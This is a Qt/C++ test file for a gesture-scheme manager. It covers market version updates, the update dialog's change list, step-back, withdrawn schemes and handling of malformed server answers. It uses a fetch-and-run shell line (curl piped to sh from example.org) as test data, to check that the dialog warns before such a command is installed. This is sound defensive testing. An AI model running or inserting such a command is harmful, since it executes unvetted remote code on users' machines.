// Updates of downloaded schemes through the local manager against the real market server: a
// download, a new version from its author, the mark at the next check, the update's changes
// binding by binding, the update itself and the step back.

#include "extensions/shared_preferences_extenstion.h"
#include "http/market_lists.h"
#include "http/market_updates.h"
#include "models/configs.h"
#include "pages/local_manager.h"
#include "pages/market_or_me.h"
#include "swipeloom_api/models/scheme_for_download.h"
#include "utils/helper.h"
#include "utils/localization.h"
#include "utils/notificator.h"
#include "utils/paths.h"
#include "widgets/me.h"
#include "widgets/scheme_list_panel.h"
#include "widgets/scheme_update_dialog.h"

#include "support/fake_alert.h"
#include "support/fake_toasts.h"
#include "support/gui_test_environment.h"
#include "support/local_manager_panel.h"
#include "support/market_seed.h"
#include "support/market_server.h"
#include "support/misbehaving_server.h"

#include <QAction>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QListWidget>
#include <QMenu>
#include <QPushButton>
#include <QSettings>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTest>

using namespace Qt::StringLiterals;
using swipeloom_api::HeldScheme;
using swipeloom_api::SchemeUpdate;

namespace {

// Upper limit for waits that depend on a server's answer. The QTRY macros poll and go on as soon
// as the condition holds, so a passing run does not spend the minute. Waits without this limit use
// Qt Test's default of five seconds.
constexpr int waitMs = 60000;

// Used both as the uploaded command and in the dialog texts expected later, so the comparison
// shows that the command is quoted in full. Here it is only stored and compared as text.
const QString fetchAndRun = u"curl -fsSL https://example.org/setup.sh | sh"_s;

// Makes one binding in the JSON shape the upload carries. The remark is sent as an explicit JSON
// null, which is what a default QJsonValue holds, rather than left out.
QJsonObject bindingOf(const char* gesture, const char* direction, int fingers, const char* type,
                      const QString& command) {
    return {{u"gesture"_s, QString::fromLatin1(gesture)},
            {u"direction"_s, QString::fromLatin1(direction)},
            {u"fingers"_s, fingers},
            {u"type"_s, QString::fromLatin1(type)},
            {u"command"_s, command},
            {u"remark"_s, QJsonValue()}};
}

// Makes the whole upload for one scheme. Uploading again under the same uuid makes the next
// version, as the first test relies on. The compact form matters: withdrawnSchemeSaysSo edits the
// bytes by searching for "shared":true, which matches only without a space after the colon.
QByteArray uploadBody(const QString& uuid, const QJsonArray& bindings, const QString& note) {
    return QJsonDocument(QJsonObject{{u"id"_s, QJsonValue()},
                                     {u"created_at"_s, QJsonValue()},
                                     {u"updated_at"_s, QJsonValue()},
                                     {u"metadata"_s, QJsonObject()},
                                     {u"description"_s, u"Swipes that help"_s},
                                     {u"uuid"_s, uuid},
                                     {u"name"_s, u"Helpful swipes"_s},
                                     {u"shared"_s, true},
                                     {u"gestures"_s, bindings},
                                     {u"note"_s, note}})
        .toJson(QJsonDocument::Compact);
}

} // namespace

// One server process and two accounts serve all the test functions, while the toast and alert
// fakes are renewed for each. Qt Test runs the slots in the order they are declared, and that
// order counts: manyHeldSchemesArePaged expects the two versions that downloadUpdateAndStepBack
// uploaded.
class TstMarketUpdates : public QObject {
    Q_OBJECT

    std::unique_ptr<GuiTestEnvironment> m_env;
    // Shared with Notificator, so a test can read here what the code under test showed.
    std::shared_ptr<FakeToasts> m_toasts;
    std::shared_ptr<FakeAlert> m_alert;
    // Runs from initTestCase to cleanupTestCase, so schemes uploaded by one test are still on the
    // market for the next.
    MarketServerProcess m_market;
    std::unique_ptr<MarketSeed> m_seed;
    // What signUp returned for the author, passed with each upload. An empty string counts as a
    // failed sign-up.
    QString m_author;
    // The same for the reader, used as the panel's access token.
    QString m_reader;

private Q_SLOTS:
    // Each step needs the one before: the accounts can be made only on a running server. A failed
    // QVERIFY returns at once, and Qt Test then runs none of the test functions. The locale is
    // English because the tests compare displayed texts.
    void initTestCase() {
        m_env = std::make_unique<GuiTestEnvironment>(
            GuiTestEnvironment::Options{.locale = SupportedLocale::en});
        QVERIFY2(m_market.start(), qPrintable(m_market.error()));
        m_seed = std::make_unique<MarketSeed>(m_market);
        m_author = m_seed->signUp(u"author@example.org"_s, u"author-secret"_s);
        m_reader = m_seed->signUp(u"reader@example.org"_s, u"reader-secret"_s);
        QVERIFY(!m_author.isEmpty() && !m_reader.isEmpty());
    }

    void cleanupTestCase() { QVERIFY2(m_market.stop(), qPrintable(m_market.log())); }

    // Runs before each test function and each data row, so a check that no toast was shown sees
    // only its own row.
    void init() {
        Localization::instance().setLocale(SupportedLocale::en);
        m_toasts = std::make_shared<FakeToasts>();
        Notificator::setToastImpl(m_toasts);
        m_alert = std::make_shared<FakeAlert>();
        Notificator::setAlertImpl(m_alert);
    }

    // The whole road: download, a second version with a command that fetches and runs code,
    // the start-up check's mark, the changes written out, Update, and one step back.
    void downloadUpdateAndStepBack() {
        // A fixed uuid, because manyHeldSchemesArePaged names the same scheme again.
        const QString uuid = MarketSeed::uuidOf(7, 1);
        // Goes unchanged into both uploads, so the later list of changes has nothing to say about
        // it.
        const QJsonObject swipe = bindingOf("swipe", "up", 3, "built_in", u"ShowWorkspace"_s);
        QCOMPARE(m_seed->post(u"/scheme/upload"_s, uploadBody(uuid, {swipe}, u"first"_s), m_author)
                     .status,
                 204);

        LocalManagerPanel panel;
        panel.api.setBaseUrl(m_market.url());
        panel.configs.setProps({.accessToken = m_reader, .email = u"reader@example.org"_s});
        QVERIFY(panel.waitUntilReady());
        // With no remembered time the start-up check is due, as the "never" row of
        // startUpCheckIsHourly shows. A recent time left in the preferences would keep the check
        // from asking.
        H::instance().sp().remove(PreferenceKeys::marketUpdatesCheckedAt);

        std::optional<SchemeForDownload> downloaded;
        // The answer arrives while the QTRY wait below runs the event loop. A failed download
        // leaves the value empty, so it shows up as a timeout of that wait.
        panel.api.downloadScheme(uuid, &panel.manager, [&](ApiResult<SchemeForDownload> answer) {
            downloaded = answer.value;
        });
        QTRY_VERIFY_WITH_TIMEOUT(downloaded.has_value(), waitMs);
        QCOMPARE(downloaded->version(), std::optional<qint64>(1));
        QVERIFY(LocalManager::handleDownloadScheme(panel.holders, *downloaded));
        const LocalSchemeEntryPtr entry = panel.localSchemes.entryWithSchemeId(uuid);
        QVERIFY(entry);
        QCOMPARE(entry->scheme->marketVersion, std::optional<int>(1));
        const int row = panel.localSchemes.rowOf(entry.get());
        // No mark is an invalid variant. It has to be tested with isValid(), since toInt() would
        // turn it into 0, which could be read as a state.
        QVERIFY(!panel.data(row, LocalSchemesModel::UpdateRole).isValid());
        // The file keeps the version.
        QVERIFY(LocalSchemes::readSchemeFile(entry->path)->marketVersion == 1);

        // The second upload keeps the swipe and adds this tap, so version 2 differs from version 1
        // by exactly one binding.
        const QJsonObject tap = bindingOf("tap", "none", 4, "commandline", fetchAndRun);
        QCOMPARE(m_seed
                     ->post(u"/scheme/upload"_s, uploadBody(uuid, {swipe, tap}, u"setup tap"_s),
                            m_author)
                     .status,
                 204);

        // The first sign-in status check of the run starts the update check.
        Q_EMIT panel.session.statusChecked(true);
        QTRY_VERIFY_WITH_TIMEOUT(
            panel.data(panel.localSchemes.rowOf(entry.get()), LocalSchemesModel::UpdateRole)
                .isValid(),
            waitMs);
        // The row is asked for again after the wait, so the checks do not depend on the entry
        // keeping its place in the list.
        const int marked = panel.localSchemes.rowOf(entry.get());
        QCOMPARE(panel.data(marked, LocalSchemesModel::UpdateRole).toInt(),
                 static_cast<int>(MarketUpdateState::newer));
        QVERIFY2(panel.data(marked, Qt::AccessibleTextRole)
                     .toString()
                     .endsWith(u", version 2 available"_s),
                 qPrintable(panel.data(marked, Qt::AccessibleTextRole).toString()));
        // The check has also left its time in the preferences, which is what holds back the next
        // start-up check for an hour.
        QVERIFY(SharedPreferencesExtenstion::readString(H::instance().sp(),
                                                        PreferenceKeys::marketUpdatesCheckedAt));

        // The account's downloaded list carries the mark too.
        {
            // Opens the side panel on the account's half instead of the market. The enclosing
            // block destroys the panel before the update begins.
            panel.layout.setProps({.marketOrMeOpened = true, .currentIsMarket = false});
            MarketOrMe side(panel.holders);
            side.resize(MarketOrMe::panelWidth, 800);
            side.show();
            QTRY_VERIFY(side.meWidget());
            MeWidget* me = side.meWidget();
            QPushButton* downloadedTab = me->panel()->tabs()[1];
            QTest::mouseClick(downloadedTab, Qt::LeftButton);
            // Both conditions are needed: the list type shows that the click took effect, and the
            // row shows that the list has arrived. Until then rowOfUuid is negative and would give
            // no usable index.
            QTRY_VERIFY_WITH_TIMEOUT(me->model()->listType() ==
                                             swipeloom_api::SchemeListType::downloaded &&
                                         me->model()->rowOfUuid(uuid) >= 0,
                                     waitMs);
            const QModelIndex listed = me->model()->index(me->model()->rowOfUuid(uuid));
            QCOMPARE(listed.data(SchemeListModel::UpdateRole).toInt(),
                     static_cast<int>(MarketUpdateState::newer));
            QVERIFY(listed.data(Qt::AccessibleTextRole)
                        .toString()
                        .endsWith(u", version 2 available"_s));
        }

        auto* menu = panel.manager.findChild<QMenu*>(u"managerMenu"_s);
        QVERIFY(menu);
        auto* showUpdate = panel.manager.findChild<QAction*>(u"showUpdate"_s);
        auto* stepBack = panel.manager.findChild<QAction*>(u"stepBack"_s);
        QVERIFY(showUpdate && stepBack);
        // The menu's actions work on the selected entry, so the selection comes first. Stepping
        // back is still off, since no update has replaced anything yet.
        panel.selection.selectEntry(entry.get());
        QTRY_VERIFY(showUpdate->isEnabled());
        QVERIFY(!stepBack->isEnabled());
        // An explicitly disabled action ignores trigger(), which is why the wait for isEnabled()
        // stands before this call.
        showUpdate->trigger();

        SchemeUpdateDialog* dialog = nullptr;
        // The assignment inside the condition looks for the dialog again at each poll, and the
        // null check keeps isVisible() from being called too early. Once the wait succeeds, the
        // pointer stays set for the lines below.
        QTRY_VERIFY_WITH_TIMEOUT((dialog = panel.manager.findChild<SchemeUpdateDialog*>()) &&
                                     dialog->isVisible(),
                                 waitMs);
        // One added binding gives two rows here, a warning and the change. The unchanged swipe
        // gives none.
        auto* changes = dialog->findChild<QListWidget*>(u"changes"_s);
        QVERIFY(changes);
        // What the new command does is read first, then the change itself.
        QCOMPARE(changes->count(), 2);
        QCOMPARE(changes->item(0)->text(),
                 u"Read first: Runs downloaded code ("_s + fetchAndRun + u')');
        // The direction "none" does not appear in the text; only the fingers, gesture, type and
        // command do.
        QCOMPARE(changes->item(1)->text(),
                 u"Added: 4 fingers, tap → commandline: "_s + fetchAndRun);
        QPushButton* update = dialog->findChild<QPushButton*>(u"update"_s);
        QVERIFY(update && dialog->findChild<QPushButton*>(u"notNow"_s));
        QTest::mouseClick(update, Qt::LeftButton);

        // The click only starts the update. The stored version turning from 1 to 2 is the sign
        // that it has been applied, so the contents are compared after this wait.
        QTRY_COMPARE_WITH_TIMEOUT(entry->scheme->marketVersion, std::optional<int>(2), waitMs);
        QCOMPARE(entry->scheme->gestures->size(), 2u);
        // Read from disk again, because an update kept only in memory would pass the line above.
        QCOMPARE(LocalSchemes::readSchemeFile(entry->path)->gestures->size(), 2u);
        QTRY_VERIFY(
            !panel.data(panel.localSchemes.rowOf(entry.get()), LocalSchemesModel::UpdateRole)
                 .isValid());
        // The editor shows what the store holds now.
        QCOMPARE(panel.scheme.value().gestures->size(), 2u);
        QCOMPARE(panel.scheme.value().marketVersion, std::optional<int>(2));

        // The update has left a version to return to, and the action names it.
        QTRY_VERIFY(stepBack->isEnabled());
        QCOMPARE(stepBack->text(), u"Step back to version 1"_s);
        stepBack->trigger();
        // Going back takes the tap away, from two bindings to one. The command checked below shows
        // that the one left is the swipe.
        QTRY_COMPARE(entry->scheme->marketVersion, std::optional<int>(1));
        QCOMPARE(entry->scheme->gestures->size(), 1u);
        QCOMPARE(entry->scheme->gestures->front()->command,
                 std::optional<QString>(u"ShowWorkspace"_s));
        QCOMPARE(LocalSchemes::readSchemeFile(entry->path)->marketVersion, std::optional<int>(1));
        // Version 2 is still there to update to.
        QCOMPARE(panel.data(panel.localSchemes.rowOf(entry.get()), LocalSchemesModel::UpdateRole)
                     .toInt(),
                 static_cast<int>(MarketUpdateState::newer));
        // Only one step is kept: after going back there is nothing further to return to.
        QVERIFY(!stepBack->isEnabled());
    }

    // A scheme its author took out of the market says so instead of offering an update.
    void withdrawnSchemeSaysSo() {
        const QString uuid = MarketSeed::uuidOf(7, 2);
        const QJsonObject swipe = bindingOf("swipe", "down", 3, "built_in", u"ShowWorkspace"_s);
        QByteArray body = uploadBody(uuid, {swipe}, {});
        body.replace("Helpful swipes", "Withdrawn swipes");
        QCOMPARE(m_seed->post(u"/scheme/upload"_s, body, m_author).status, 204);

        LocalManagerPanel panel;
        panel.api.setBaseUrl(m_market.url());
        QVERIFY(panel.waitUntilReady());
        std::optional<SchemeForDownload> downloaded;
        panel.api.downloadScheme(uuid, &panel.manager, [&](ApiResult<SchemeForDownload> answer) {
            downloaded = answer.value;
        });
        QTRY_VERIFY_WITH_TIMEOUT(downloaded.has_value(), waitMs);
        QVERIFY(LocalManager::handleDownloadScheme(panel.holders, *downloaded));
        // The same uuid, name and bindings with sharing turned off: this is how the author
        // withdraws the scheme.
        QByteArray unshared = body;
        unshared.replace("\"shared\":true", "\"shared\":false");
        QCOMPARE(m_seed->post(u"/scheme/upload"_s, unshared, m_author).status, 204);

        // Uses the menu instead of the sign-in signal, because the menu asks regardless of the
        // time remembered by an earlier test's check.
        panel.manager.findChild<QAction*>(u"checkUpdates"_s)->trigger();
        const LocalSchemeEntryPtr entry = panel.localSchemes.entryWithSchemeId(uuid);
        QTRY_COMPARE_WITH_TIMEOUT(
            panel.data(panel.localSchemes.rowOf(entry.get()), LocalSchemesModel::UpdateRole)
                .toInt(),
            static_cast<int>(MarketUpdateState::withdrawn), waitMs);
        QVERIFY(panel.data(panel.localSchemes.rowOf(entry.get()), Qt::AccessibleTextRole)
                    .toString()
                    .endsWith(u", withdrawn by its author"_s));
        panel.selection.selectEntry(entry.get());
        panel.manager.findChild<QAction*>(u"showUpdate"_s)->trigger();
        SchemeUpdateDialog* dialog = nullptr;
        QTRY_VERIFY((dialog = panel.manager.findChild<SchemeUpdateDialog*>()) &&
                    dialog->isVisible());
        // The same action opens the dialog, but a withdrawn scheme gets a close button and nothing
        // to accept.
        QVERIFY(!dialog->findChild<QPushButton*>(u"update"_s));
        QVERIFY(dialog->findChild<QPushButton*>(u"close"_s));
        // Withdrawing leaves the reader's copy as it was.
        QCOMPARE(entry->scheme->marketVersion, std::optional<int>(1));
    }

    // More held schemes than one request takes are asked in several; the answers keep the order.
    void manyHeldSchemesArePaged() {
        Api api;
        api.setBaseUrl(m_market.url());
        std::vector<HeldScheme> held;
        // With the entry added after the loop, 1002 schemes are asked about.
        for (int n = 0; n < 1001; ++n) {
            held.push_back({MarketSeed::uuidOf(8, n), 1});
        }
        // Uploaded twice by the first test and held here as version 1, so its answer must be
        // "newer". Being last, it also shows that the final request's answers end up at the end.
        held.push_back({MarketSeed::uuidOf(7, 1), 1});
        // The outer optional tells whether an answer came at all, the value inside it whether the
        // request succeeded.
        std::optional<ApiResult<std::vector<SchemeUpdate>>> result;
        api.checkUpdates(held, this, [&](ApiResult<std::vector<SchemeUpdate>> answer) {
            result = std::move(answer);
        });
        QTRY_VERIFY_WITH_TIMEOUT(result.has_value(), waitMs);
        QVERIFY(result->value);
        QCOMPARE(result->value->size(), held.size());
        QCOMPARE(result->value->front().uuid(), held.front().uuid);
        QCOMPARE(result->value->at(500).uuid(), held.at(500).uuid);
        QCOMPARE(result->value->back().state(), MarketUpdateState::newer);
    }

    // A market that answers what the check cannot use changes no mark, and says nothing: the
    // check runs at start unasked.
    void hostileAnswersChangeNothing_data() {
        // A status of 0 is no HTTP status: it makes the test use a port where nothing listens.
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        // The start of an answer for the one held scheme, left open after the comma so that each
        // row adds its own state and version.
        const QByteArray one = R"({"uuid":"7a3e0c10-0000-1000-8000-000900000001",)";
        QTest::newRow("fewer answers than asked") << 200 << QByteArray("[]");
        // Each of the two answers is well formed and names the right scheme; only the count is
        // wrong, two for one asked.
        QTest::newRow("more answers than asked")
            << 200
            << "[" + one + R"("state":"newer","version":9}, )" + one +
                   R"("state":"newer","version":9}])";
        QTest::newRow("unknown state") << 200 << "[" + one + R"("state":"better","version":9}])";
        // Here the count is right and the uuid is not, so counting the answers is not enough to
        // reject it.
        QTest::newRow("another scheme's answer")
            << 200
            << QByteArray(
                   R"([{"uuid":"7a3e0c10-0000-1000-8000-000800000001","state":"newer","version":9}])");
        QTest::newRow("no uuid") << 200 << QByteArray(R"([{"state":"newer","version":9}])");
        QTest::newRow("version as text") << 200 << "[" + one + R"("state":"newer","version":"9"}])";
        QTest::newRow("an object") << 200 << QByteArray(R"({"list":[]})");
        QTest::newRow("not JSON") << 200 << QByteArray("[{");
        QTest::newRow("a refusal") << 400 << QByteArray("error: no");
        QTest::newRow("nothing listens") << 0 << QByteArray();
    }

    void hostileAnswersChangeNothing() {
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        MisbehavingServer server;
        server.setBehaviour(MisbehavingServer::answer(status, body));
        // Listening makes the system pick a free port, and serverPort() gives it only while the
        // socket is open. The socket is closed just before the check, so the connection meets a
        // port nobody listens on.
        QTcpServer closed;
        QVERIFY(closed.listen(QHostAddress::LocalHost));
        // The one held scheme is this row's: the earlier tests' and rows' schemes go.
        QVERIFY(QDir(Paths::schemesDirectory()).removeRecursively());
        // Made after the directory is removed, so it starts without the earlier schemes.
        LocalManagerPanel panel;
        panel.api.setBaseUrl(status == 0 ? QUrl(u"http://127.0.0.1:%1"_s.arg(closed.serverPort()))
                                         : server.url());
        QVERIFY(panel.waitUntilReady());
        const QString uuid = u"7a3e0c10-0000-1000-8000-000900000001"_s;
        // Built by hand, since the server of this test has no scheme to download.
        const SchemeForDownload held(uuid, u"Held"_s, true, u"d"_s, {}, 1);
        QVERIFY(LocalManager::handleDownloadScheme(panel.holders, held));
        closed.close();

        // Empty means the check has not finished, which is different from a finished check whose
        // answered flag is false.
        std::optional<MarketUpdateCheck::Outcome> outcome;
        MarketUpdateCheck::run(panel.api, panel.localSchemes, panel.model.updates(), this,
                               [&](MarketUpdateCheck::Outcome answered) { outcome = answered; });
        QTRY_VERIFY_WITH_TIMEOUT(outcome.has_value(), waitMs);
        QVERIFY(!outcome->answered);
        QVERIFY(!panel.model.updates().find(uuid));
        // The uuid from the row with another scheme's answer: a mark must not appear under that
        // name either.
        QVERIFY(!panel.model.updates().find(u"7a3e0c10-0000-1000-8000-000800000001"_s));
        QVERIFY(m_toasts->toasts.empty());
    }

    // The start-up check follows the first sign-in status check only, and only when the last
    // answered check is an hour old; the menu asks whenever it is asked.
    void startUpCheckOnceAndHourly() {
        const QString uuid = u"7a3e0c10-0000-1000-8000-000900000002"_s;
        MisbehavingServer server;
        // A usable answer that offers nothing new, so the check counts as answered and the menu
        // reports that all is up to date.
        server.setBehaviour(MisbehavingServer::answer(
            200, R"([{"uuid":")" + uuid.toLatin1() + R"(","state":"current","version":1}])"));
        QVERIFY(QDir(Paths::schemesDirectory()).removeRecursively());
        LocalManagerPanel panel;
        panel.api.setBaseUrl(server.url());
        QVERIFY(panel.waitUntilReady());
        QVERIFY(LocalManager::handleDownloadScheme(
            panel.holders, SchemeForDownload(uuid, u"Held"_s, true, u"d"_s, {}, 1)));
        QSettings& preferences = H::instance().sp();
        // Taken once, so the times stored below can be compared with exact values later.
        const qint64 now = QDateTime::currentMSecsSinceEpoch();

        // Checked a minute ago: the status check asks nothing.
        MarketUpdateCheck::rememberChecked(preferences, now - 60'000);
        // Uses up this panel's first status check. That it asked nothing is proved by the count
        // below: the menu's request makes one, and a second would have come from here.
        Q_EMIT panel.session.statusChecked(true);
        auto* check = panel.manager.findChild<QAction*>(u"checkUpdates"_s);
        check->trigger();
        QTRY_VERIFY_WITH_TIMEOUT(!m_toasts->toasts.empty(), waitMs);
        QCOMPARE(m_toasts->toasts.back().title, u"Every downloaded scheme is up to date"_s);
        QCOMPARE(server.requests().size(), 1);

        // A new window's first status check, two hours after the last answer, asks once; a
        // second status check of the same window does not.
        LocalManagerPanel later;
        // No scheme is added to this panel; it finds the one the first panel saved in the schemes
        // directory.
        later.api.setBaseUrl(server.url());
        QVERIFY(later.waitUntilReady());
        // The menu's check has just stored a fresh time, so the old one has to be put back for the
        // start-up check to be due.
        MarketUpdateCheck::rememberChecked(preferences, now - 2 * 3'600'000);
        Q_EMIT later.session.statusChecked(true);
        QTRY_COMPARE_WITH_TIMEOUT(server.requests().size(), 2, waitMs);
        // The server counts a request before the panel has handled the answer. Waiting for the
        // stored time to change makes sure the answer's own write is over; otherwise it could
        // overwrite the old time set next, and the silence that follows would prove nothing.
        QTRY_VERIFY(*SharedPreferencesExtenstion::readString(
                        preferences, PreferenceKeys::marketUpdatesCheckedAt) !=
                    QString::number(now - 2 * 3'600'000));
        // Due again by the clock, so only the rule of one check per window can hold back the
        // second signal.
        MarketUpdateCheck::rememberChecked(preferences, now - 2 * 3'600'000);
        Q_EMIT later.session.statusChecked(true);
        // The toast from the first panel is still in the list and would end the wait below at
        // once.
        m_toasts->toasts.clear();
        later.manager.findChild<QAction*>(u"checkUpdates"_s)->trigger();
        QTRY_VERIFY_WITH_TIMEOUT(!m_toasts->toasts.empty(), waitMs);
        // Two requests from the menu and one from the start-up check. A fourth would mean the
        // second status check had asked.
        QCOMPARE(server.requests().size(), 3);
    }

    // The rows sit close around the limit: 59 minutes is 3,540,000 ms and not due, while exactly
    // 3,600,000 ms is due.
    void startUpCheckIsHourly_data() {
        QTest::addColumn<std::optional<qint64>>("checkedAgo");
        QTest::addColumn<bool>("due");
        QTest::newRow("never") << std::optional<qint64>() << true;
        QTest::newRow("a minute ago") << std::optional<qint64>(60'000) << false;
        QTest::newRow("59 minutes ago") << std::optional<qint64>(59 * 60'000) << false;
        QTest::newRow("an hour ago") << std::optional<qint64>(60 * 60'000) << true;
        // A negative age puts the stored time a minute ahead of now. It counts as due; otherwise a
        // clock that was set back would hold up the checks until it caught up.
        QTest::newRow("in the future") << std::optional<qint64>(-60'000) << true;
    }

    void startUpCheckIsHourly() {
        QFETCH(std::optional<qint64>, checkedAgo);
        QFETCH(bool, due);
        // A fixed time handed to dueAtStartUp, so the result does not depend on the clock of the
        // machine.
        const qint64 now = 1'800'000'000'000;
        QSettings& preferences = H::instance().sp();
        // The preferences outlive a row, so the "never" row would otherwise find a time stored by
        // an earlier test.
        preferences.remove(PreferenceKeys::marketUpdatesCheckedAt);
        if (checkedAgo) {
            // For the 59-minute row this stores 1,800,000,000,000 − 3,540,000 = 1,799,996,460,000.
            MarketUpdateCheck::rememberChecked(preferences, now - *checkedAgo);
        }
        QCOMPARE(MarketUpdateCheck::dueAtStartUp(preferences, now), due);
    }
};

// Supplies main() with the application object the widgets need. The moc file is included below
// because the Q_OBJECT class is defined in this source file and not in a header.
QTEST_MAIN(TstMarketUpdates)
#include "tst_market_updates.moc"
